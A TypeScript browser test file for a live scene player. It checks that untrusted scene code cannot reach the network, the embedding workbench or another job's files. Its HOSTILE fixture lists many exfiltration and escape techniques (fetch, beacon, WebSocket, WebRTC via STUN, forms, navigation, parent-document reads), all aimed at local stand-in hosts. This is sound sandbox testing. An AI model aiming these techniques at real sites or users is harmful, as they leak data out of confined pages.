import assert from "node:assert/strict"
import { createSocket } from "node:dgram"
import { once } from "node:events"
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs"
import { tmpdir } from "node:os"
import { join } from "node:path"
import { after, test } from "node:test"
import { setTimeout as delay } from "node:timers/promises"
import { startLivePlayerServer } from "../service/live/live-player.ts"
import { createFilm } from "../service/scenes/compile/film.fixture.ts"
import { addFrame, embedPlayer, launchBrowser, startHost } from "./player.fixture.ts"

const folder = mkdtempSync(join(tmpdir(), "sorvane-confine-"))
const { project, jobId, publicDir } = await createFilm(folder, { calm: "export default () => <h1>calm</h1>" }, 90)
const server = await startLivePlayerServer({ publicRoot: publicDir })
const [workbench, stranger] = [await startHost(), await startHost()]
const peer = createSocket("udp4")
await once(peer.bind(0, "127.0.0.1"), "listening")
const browser = await launchBrowser()
after(async () => {
  await Promise.all([browser.close(), server.close(), workbench.close(), stranger.close(), peer.close()])
  rmSync(folder, { recursive: true, force: true })
})

const register = (film = project, session?: string) =>
  server.register({ jobId, project: film, parentOrigin: workbench.origin, session })

/** Written past the compiler, whose rules a hostile author gets round. Each try tells by its path which one it was. */
const HOSTILE = `
const add = (tag, fields, parent = document.body) => parent.appendChild(Object.assign(document.createElement(tag), fields))
const call = async Peer => {
  const connection = new Peer({ iceServers: [{ urls: "stun:127.0.0.1:${peer.address().port}" }] })
  connection.createDataChannel("out")
  await connection.setLocalDescription()
}
const fresh = () => (add("iframe"), window[window.length - 1])
const tries = {
  fetch: to => fetch(to, { mode: "no-cors" }),
  beacon: to => navigator.sendBeacon(to),
  socket: to => new WebSocket(to.replace("http", "ws")),
  image: to => add("img", { src: to }),
  script: to => import(to),
  frame: to => add("iframe", { src: to }),
  prefetch: to => ["prefetch", "preconnect", "prerender"].map(rel => add("link", { rel, href: to })),
  open: to => open(to),
  freshOpen: to => fresh().open(to),
  link: to => add("a", { href: to, target: "_blank" }).click(),
  freshLink: to => add("a", { href: to, target: "_blank" }, fresh().document.body).click(),
  form: to => add("form", { action: to, method: "post" }).submit(),
  peer: () => call(RTCPeerConnection),
  refresh: to => add("meta", { httpEquiv: "refresh", content: "0;url=" + to }),
  top: to => { top.location = to },
  leave: to => { location.href = to },
  reload: () => location.reload(),
  workbench: () => parent !== window && window.loot.push(parent.document.title),
  otherWork: () => import("../other/secret.js").then(({ secret }) => window.loot.push(secret)),
}
window.loot = []
window.callFromFreshFrame = () => call(fresh().RTCPeerConnection)
window.attack = async () => {
  for (const origin of ["${stranger.origin}", "${workbench.origin}"]) {
    for (const [name, attempt] of Object.entries(tries)) {
      await Promise.race([(async () => attempt(origin + "/leak/" + name))().catch(() => {}), new Promise(go => setTimeout(go, 200))])
    }
  }
}
export default () => "hostile"`

test("a scene reaches neither the network, the workbench nor another work, framed or in a tab of its own", async () => {
  mkdirSync(join(publicDir, "jobs/other"))
  writeFileSync(join(publicDir, "jobs/other/secret.js"), 'export const secret = "of another work"')
  writeFileSync(join(publicDir, "jobs/film/hostile.js"), HOSTILE)
  const [scene] = project.scenes
  const { url } = await register({
    ...project,
    scenes: [{ ...scene, code: { ...scene.code!, src: "jobs/film/hostile.js" } }],
  })
  const reached: string[] = []
  stranger.server.on("connection", () => reached.push("a connection"))
  peer.on("message", () => reached.push("a peer"))

  const framed = await embedPlayer(await browser.newPage(), workbench.origin, url)
  const alone = await browser.newPage()
  await alone.goto(url.slice(0, -1))
  for (const frame of [framed.frame, alone.mainFrame()]) {
    await frame.getByText("hostile").waitFor()
    await frame.evaluate("attack()")
  }
  await delay(500)
  for (const frame of [framed.frame, alone.mainFrame()]) {
    assert.deepEqual(await frame.evaluate("[loot, location.href]"), [[], url])
  }
  // Last, because the browser may answer this one by ending the player's process.
  await framed.frame.evaluate("callFromFreshFrame()").catch(() => {})
  await delay(1000)
  assert.deepEqual([reached, stranger.visits, workbench.visits], [[], [], ["/"]])
  await Promise.all([framed.page.close(), alone.close()])
})

test("only its own workbench frames the player, commands it and loads new pictures into it", async () => {
  const { url, session } = await register()
  const page = await browser.newPage()
  const { frame, ask, reports, forget } = await embedPlayer(page, workbench.origin, url)
  await register({ ...project, title: "newer" }, session)

  await forget()
  for (const origin of [stranger.origin, workbench.origin]) {
    const sibling = await addFrame(page, origin)
    await sibling.evaluate('parent[0].postMessage({ type: "zr-live", seekSeconds: 2, reloadProject: 2 }, "*")')
  }
  const forged = { type: "zr-live", reloadProject: 2, notes: [{ id: "forged", t: 0 }], selectNote: { seconds: 0 } }
  await frame.evaluate(message => postMessage(message, "*"), forged)
  await delay(500)
  const heard = await reports()
  assert.deepEqual(
    heard.filter(({ frame, revision }) => frame || revision),
    [],
  )
  assert.equal(heard.find(({ kind }) => kind === "select-note")?.index, null)
  await ask({ reloadProject: 2 }, { kind: "reloaded", revision: 2 })

  await page.goto(stranger.origin)
  const refused = await addFrame(page, url)
  assert.notEqual(refused.url(), url)
})

test("a scene that hangs leaves the workbench alive", async t => {
  const page = await browser.newPage()
  t.after(() => page.close())
  const { frame } = await embedPlayer(page, workbench.origin, (await register()).url)
  const hangs = page.waitForEvent("console", message => message.text() === "hanging")
  await frame.evaluate('void setTimeout(() => { console.log("hanging"); for (;;); })')
  await hangs
  const answer = await Promise.race([page.evaluate('"alive"'), delay(20_000, "frozen", { ref: false })])
  assert.equal(answer, "alive")
})
